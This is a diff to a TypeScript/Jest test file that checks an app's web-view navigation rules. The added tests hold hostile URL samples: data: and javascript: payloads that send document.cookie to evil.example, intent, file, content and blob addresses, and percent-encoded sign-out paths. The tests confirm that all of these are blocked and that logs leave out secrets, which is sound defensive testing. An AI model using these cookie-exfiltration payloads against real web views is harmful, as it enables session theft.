@@ -161,12 +161,69 @@ describe('navigation rules', () => {
 
   test.each([
     ['a foreign address some app opens: opened outside', true, 'prevent', ['https://example.com/']],
-    ['a foreign address nothing opens: loaded', false, 'navigate', []],
+    ['a foreign address nothing opens: not loaded either', false, 'prevent', []],
   ] as const)('%s', async (_name, openable, decision, opened) => {
     open();
     app.platform.urlLauncher.openable = () => openable;
     await expect(web.navigate('https://example.com/')).resolves.toBe(decision);
     expect(app.platform.urlLauncher.opened).toEqual(opened);
+  });
+
+  describe('an address that no app opens', () => {
+    /**
+     * What the launcher answers on Android 11 and later: the package manager shows the app only the handlers
+     * of the schemes its manifest's <queries> names (Expo's template: https; the app's plugin adds its own).
+     */
+    const QUERIED = [
+      'https',
+      ...jest.requireActual<{ LINK_SCHEMES: string[] }>('../../../../../plugins/with-link-queries')
+        .LINK_SCHEMES,
+    ];
+    const openedOnAndroid = (url: string) => QUERIED.includes(url.slice(0, url.indexOf(':')));
+
+    test.each([
+      ['a data address', 'data:text/html,<script>fetch("https://evil.example/?"+document.cookie)</script>'],
+      ['an intent', 'intent://scan/#Intent;scheme=zxing;package=evil.example;S.code=secret-1;end'],
+      ['a script', 'javascript:fetch("https://evil.example/?"+document.cookie)'],
+      ['a file of the phone', 'file:///data/data/jp.orvalle.app/databases/orvalle.db?secret-1'],
+      ['another app’s content', 'content://evil.example.provider/secret-1'],
+      ['a blob of another origin', 'blob:https://evil.example/secret-1'],
+    ])('%s is not loaded in the web view, and the log shows its scheme only', async (_name, url) => {
+      open();
+      app.platform.urlLauncher.openable = openedOnAndroid;
+      web.loads.length = 0;
+      await expect(web.navigate(url)).resolves.toBe('prevent');
+      expect(app.platform.urlLauncher.opened).toEqual([]);
+      expect(web.loads).toEqual([]);
+      const scheme = url.slice(0, url.indexOf(':') + 1);
+      expect(app.logs.has(`no app opens ${scheme} address: it is not loaded`)).toBe(true);
+      expect(app.logs.lines.join('\n')).not.toMatch(/secret-1|cookie/);
+    });
+
+    test('a foreign page no app opens is logged without its query', async () => {
+      open();
+      app.platform.urlLauncher.openable = () => false;
+      await expect(web.navigate('https://evil.example/login?user=secret-1#x')).resolves.toBe('prevent');
+      expect(app.logs.has('no app opens https://evil.example/login: it is not loaded')).toBe(true);
+      expect(app.logs.lines.join('\n')).not.toContain('secret-1');
+    });
+
+    test.each(['about:blank', 'about:srcdoc', 'blob:{origin}/5f0c-41'])(
+      '%s, which a page of the service makes for itself, is loaded',
+      async (url) => {
+        open();
+        app.platform.urlLauncher.openable = openedOnAndroid;
+        await expect(web.navigate(url.replace('{origin}', new URL(base).origin))).resolves.toBe('navigate');
+        expect(app.platform.urlLauncher.opened).toEqual([]);
+      },
+    );
+
+    test('a phone number on a page of the service opens the dialler', async () => {
+      open();
+      app.platform.urlLauncher.openable = openedOnAndroid;
+      await expect(web.navigate('tel:+81312345678')).resolves.toBe('prevent');
+      expect(app.platform.urlLauncher.opened).toEqual(['tel:+81312345678']);
+    });
   });
 
   test('the Apple sign-in page is loaded; the payment origin unset matches nothing', async () => {
@@ -778,6 +835,20 @@ describe('hostile addresses: each rule reads the origin and the path, never the 
     expect(signedOut).toHaveBeenCalledTimes(1);
   });
 
+  test.each(['%6Cogout', '%6cogout?from=menu', 'ja/l%6Fgout', 'user/u%6Esubscribe/succeed?confirm=yes'])(
+    'the sign-out page as the service reads it, %s, deletes the push token and signs out',
+    async (path) => {
+      open();
+      const deleted = jest.spyOn(state.controller.offlineManager, 'deleteNotificationToken');
+      const signedOut = jest.spyOn(state.controller, 'onLogoutSuccess');
+      await expect(web.navigate(base + path)).resolves.toBe('navigate');
+      await state.onPageFinished(base + path);
+      await settle();
+      expect(deleted).toHaveBeenCalledTimes(1);
+      expect(signedOut).toHaveBeenCalledTimes(1);
+    },
+  );
+
   test('only the service’s "/top" and "/user" pages end the sign-in overlay', async () => {
     open();
     state.showLoading();
@@ -819,6 +890,53 @@ describe('hostile addresses: each rule reads the origin and the path, never the 
     await settle();
     expect(web.loads).toEqual([]);
     expect(SHARED_PREFERENCE.getStringWithKey(K.TOKEN, '')).toBe('t-1');
+  });
+});
+
+describe('deep links to a page that signs in or out, stored by an older version', () => {
+  const pages = [
+    ['the sign-out page', 'logout'],
+    ['the sign-out page, encoded', '%6Cogout'],
+    ['the unsubscribe page', 'user/unsubscribe/succeed?confirm=yes'],
+    ['the token sign-in page', 'login/token?id=X&token=secret-1'],
+    ['the Facebook hand-over', 'login/facebook/data?id=1&name=n&email=e&token_id=secret-1'],
+    [
+      'the Twitter hand-over',
+      'login/twitter/data?id=1&name=n&token_id=t&oauth_token_secret=secret-1&email=e',
+    ],
+  ];
+
+  test.each(pages)('%s is not the first page, and is logged without its query', async (_name, path) => {
+    await SHARED_PREFERENCE.setStringWithKey(K.APPLINK_URL, base + path);
+    open();
+    await settle();
+    expect(web.loads).toEqual([base]);
+    expect(SHARED_PREFERENCE.getStringWithKey(K.APPLINK_URL, '')).toBe('');
+    const shown = base + path.split('?')[0];
+    expect(app.logs.has(`a link to a page that signs in or out is dropped: ${shown}`)).toBe(true);
+    expect(app.logs.lines.join('\n')).not.toContain('secret-1');
+  });
+
+  test.each(pages)('%s arriving while the app was away is dropped', async (_name, path) => {
+    open();
+    const stop = state.attach();
+    web.loads.length = 0;
+    await SHARED_PREFERENCE.setStringWithKey(K.APPLINK_URL, base + path);
+    AppLifecycle.getInstance().handleAppState('background');
+    AppLifecycle.getInstance().handleAppState('active');
+    await settle();
+    stop();
+    expect(web.loads).toEqual([]);
+    expect(SHARED_PREFERENCE.getStringWithKey(K.APPLINK_URL, '')).toBe('');
+  });
+
+  test('with a token stored, the app still signs in with its own token sign-in address', async () => {
+    await SHARED_PREFERENCE.setStringWithKey(K.APPLINK_URL, `${base}login/token?id=X&token=Y`);
+    await SHARED_PREFERENCE.setStringWithKey(K.USER_ID, 'u-7');
+    await SHARED_PREFERENCE.setStringWithKey(K.TOKEN, 'tk-9');
+    open();
+    await settle();
+    expect(web.loads).toEqual([`${base}login/token?id=u-7&token=tk-9`]);
   });
 });
 
